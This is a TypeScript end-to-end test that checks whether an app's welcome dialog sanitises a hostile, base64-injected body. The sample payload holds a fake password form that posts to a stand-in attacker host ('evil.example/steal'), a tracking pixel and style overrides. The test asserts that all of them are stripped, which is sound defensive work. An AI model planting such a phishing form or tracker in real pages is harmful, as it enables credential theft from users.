import { afterEach, describe, expect, it } from "vitest";
import type { AppSession } from "./fixtures";
import { animationsSettled, openApp, screenshot } from "./fixtures";

// The body this app ships, as the build holds it.
const shippedBody =
  "VGhhbmsgeW91IGZvciBEb3dubG9hZGluZyBvdXIgQXBwISBEb24ndCBmb3JnZXQgdG8gUmF0ZSB1cyBvbiBHb29nbGUgUGxheSBTdG9yZSEgWW91ciBmZWVkYmFja3Mgd2lsbCBlbmNvdXJhZ2UgdXMgdG8gaW1wcm92ZSB0aGlzIGFwcCBpbiBmdXR1cmUgdXBkYXRlcyE=";

/**
 * Base64 like the shipped body, so it can take that string's place in a script. The bold word is
 * the markup expected to survive.
 */
const hostileBody = Buffer.from(
  [
    "<style>body, #root { background: rgb(255, 0, 0) !important; }</style>",
    '<form action="https://evil.example/steal" method="get">',
    '<input type="password" name="password" placeholder="Password"><button type="submit">Sign in</button></form>',
    '<img src="https://tracker.example/pixel.gif" alt="">',
    '<p style="position: fixed; inset: 0">Thanks for <b>downloading</b> the app!</p>',
  ].join(""),
).toString("base64");

describe("welcome notice with a hostile body", () => {
  let session: AppSession | undefined;
  afterEach(async () => {
    await session?.close();
    session = undefined;
  });

  it("shows the text and its markup, and no style, form, field or outside picture", async () => {
    const outside: string[] = [];
    session = await openApp({
      firstStart: true,
      beforeOpen: async (page) => {
        page.on("request", (request) => {
          if (/evil\.example|tracker\.example/.test(request.url())) outside.push(request.url());
        });
        // Only the start chunk, which holds the configuration: every other file comes as it is, so the
        // start is not slowed by a round trip through the test for each of them.
        await page.route(/\/build\/index-[^/]+\.js$/, async (route) => {
          const answer = await route.fetch();
          const script = await answer.text();
          await route.fulfill({ response: answer, body: script.replaceAll(shippedBody, hostileBody) });
        });
      },
    });
    const { page } = session;
    const dialog = page.getByRole("dialog", { name: "Welcome!" });
    await dialog.waitFor();
    await expect.poll(() => dialog.textContent()).toContain("Thanks for downloading the app!");

    expect(await dialog.locator("form, input, img, style").count()).toBe(0);
    expect(await dialog.getByRole("button", { name: "Sign in" }).count()).toBe(0);
    expect(await dialog.locator("b").textContent()).toBe("downloading");
    expect(await dialog.locator("p").evaluate((element) => getComputedStyle(element).position)).toBe(
      "static",
    );
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
      "rgb(255, 0, 0)",
    );
    await animationsSettled(page);
    await screenshot(page, "welcome-hostile-body");

    await page.getByRole("button", { name: "OK" }).click();
    await dialog.waitFor({ state: "detached" });
    await page.getByRole("region", { name: "Dashboard page" }).waitFor();
    expect(outside).toEqual([]);
  });
});
